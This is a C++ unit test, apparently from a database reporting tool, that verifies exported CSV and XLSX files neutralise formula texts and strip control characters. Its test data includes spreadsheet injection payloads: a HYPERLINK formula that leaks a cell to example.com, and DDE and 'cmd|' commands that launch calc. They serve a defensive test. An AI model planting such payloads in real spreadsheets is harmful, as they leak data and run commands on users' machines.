// Texts in exported spreadsheets: a CSV text a spreadsheet would run as a formula opens as text,
// and a workbook text with a character XML cannot carry loses only that character, with a
// warning. LibreOffice and openpyxl read the files back, as a user's spreadsheet would.
#include "ReportFixture.h"
#include "database/engine/CsvOutput.h"
#include "output/DataExport.h"
#include "support/TempDir.h"

#include <QBuffer>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QProcessEnvironment>

#include <gtest/gtest.h>

namespace qdl {
namespace {

using test::ReportColumn;
using test::ReportFixture;

// The first column of every record of a CSV or XLSX file as python reads it, as JSON.
const char* const ReadColumn = R"(
import csv, json, sys
path = sys.argv[1]
if path.endswith('.xlsx') or path.endswith('.XLSX'):
    import openpyxl
    sheet = openpyxl.load_workbook(path).active
    values = [row[0] for row in sheet.iter_rows(min_row=2, values_only=True)]
else:
    with open(path, newline='', encoding='utf-8') as f:
        values = [row[0] for row in list(csv.reader(f))[1:]]
print(json.dumps(values))
)";

std::optional<QStringList> FirstColumn(const QString& path) {
  QProcess python;
  python.start(QStringLiteral("/usr/bin/python3"),
               {QStringLiteral("-c"), QLatin1String(ReadColumn), path});
  if (!python.waitForFinished(60000) || python.exitCode() != 0)
    return std::nullopt;
  QStringList values;
  for (const QJsonValue& value : QJsonDocument::fromJson(python.readAllStandardOutput()).array())
    values << (value.isString() ? value.toString() : QStringLiteral("<%1>").arg(value.toDouble()));
  return values;
}

QString Soffice() {
  for (const char* path : {"/usr/bin/soffice", "/usr/lib/libreoffice/program/soffice"}) {
    if (QFileInfo::exists(QLatin1String(path)))
      return QLatin1String(path);
  }
  return QString();
}

// A report of one text column and one number column over these texts.
struct TextsReport : ReportFixture {
  explicit TextsReport(const QStringList& texts) {
    AddColumn({QStringLiteral("Text"), 1, QStringLiteral("40")});
    AddColumn({QStringLiteral("Amount"), 6, QStringLiteral("10"), QStringLiteral("Right")});
    std::vector<std::vector<QVariant>> rows;
    for (const QString& text : texts)
      rows.push_back({text, -5.25});
    Open(std::move(rows));
  }
};

QStringList FormulaTexts() {
  QStringList texts;
  const char* const bodies[] = {
      "1+1",
      "HYPERLINK(\"http://example.com/?leak=\"&B2,\"Click\")",
      "DDE(\"cmd\";\"/C calc\";\"__DdeLink_60_870516294\")",
      "cmd|' /C calc'!A0",
      "SUM(1;2)",
  };
  for (const char* lead : {"=", "+", "-", "@", "\t=", "\r="}) {
    for (const char* body : bodies)
      texts << QLatin1String(lead) + QString::fromUtf8(body);
  }
  return texts;
}

// The formula texts open as texts, each as it was; numbers stay numbers, and --query's CSV stays
// exact.
TEST(SpreadsheetTextTest, FormulaTextsInCsvOpenAsText) {
  const QString soffice = Soffice();
  if (soffice.isEmpty())
    GTEST_SKIP() << "LibreOffice is not installed";
  test::TempDir dir;
  const QStringList texts = FormulaTexts();
  TextsReport report(texts);
  const QString csv = dir.File(QStringLiteral("OUT.CSV"));
  ASSERT_TRUE(ExportQueryResultTo(report.session, csv));
  QFile written(csv);
  ASSERT_TRUE(written.open(QIODevice::ReadOnly));
  EXPECT_TRUE(written.readAll().contains(",-5.25\r\n")) << "a negative number stays a number";

  QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
  environment.insert(QStringLiteral("LC_ALL"), QStringLiteral("C.UTF-8"));
  QProcess office;
  office.setProcessEnvironment(environment);
  office.start(soffice, {QStringLiteral("--headless"), QStringLiteral("--norestore"),
                         QStringLiteral("-env:UserInstallation=file://") + dir.File("profile"),
                         QStringLiteral("--convert-to"), QStringLiteral("csv"),
                         QStringLiteral("--outdir"), dir.File(QStringLiteral("office")), csv});
  ASSERT_TRUE(office.waitForFinished(180000));
  ASSERT_EQ(office.exitCode(), 0) << office.readAllStandardError().toStdString();
  const std::optional<QStringList> opened = FirstColumn(dir.File(QStringLiteral("office/OUT.csv")));
  ASSERT_TRUE(opened);
  ASSERT_EQ(opened->size(), texts.size());
  for (qsizetype i = 0; i < texts.size(); ++i) {
    SCOPED_TRACE(texts[i].toStdString());
    // LibreOffice shows the apostrophe it was given, and a carriage return as a line feed;
    // what matters is that nothing ran.
    QString shown = QLatin1Char('\'') + texts[i];
    EXPECT_EQ(opened->at(i), shown.replace(QLatin1Char('\r'), QLatin1Char('\n')));
  }

  // The same result as --query writes it: every text exactly as stored.
  QBuffer query;
  query.open(QIODevice::WriteOnly);
  db::WriteQueryCsv(report.database, query);
  query.close();
  const QString exact = dir.Write(QStringLiteral("query.csv"), query.data());
  EXPECT_EQ(FirstColumn(exact), texts);
}

// NUL and other control characters cannot be in a workbook's XML: the text keeps everything
// else (a NUL used to end it there), and the export names how many cells changed.
TEST(SpreadsheetTextTest, ControlCharactersLeaveAWorkbookWithAWarning) {
  test::TempDir dir;
  const QStringList texts = {QStringLiteral("before") + QChar(u'\0') + QStringLiteral("after"),
                             QStringLiteral("tab\tand\nline kept"),
                             QStringLiteral("bell") + QChar(u'\a') + QChar(0x1F),
                             QStringLiteral("plain")};
  TextsReport report(texts);
  const QString xlsx = dir.File(QStringLiteral("OUT.XLSX"));
  ASSERT_TRUE(ExportQueryResultTo(report.session, xlsx));
  ASSERT_FALSE(report.prompter.Messages().isEmpty());
  EXPECT_EQ(report.prompter.Messages().last(),
            QStringLiteral("OUT.XLSX has been successfully created.\nOUT.XLSX: 2 cells held "
                           "characters a workbook cannot carry (NUL or other control characters) "
                           "and were written without them."));
  const std::optional<QStringList> opened = FirstColumn(xlsx);
  if (!opened)
    GTEST_SKIP() << "python3-openpyxl is not installed";
  EXPECT_EQ(*opened, (QStringList{QStringLiteral("beforeafter"), texts[1], QStringLiteral("bell"),
                                  QStringLiteral("plain")}));
}

}  // namespace
}  // namespace qdl
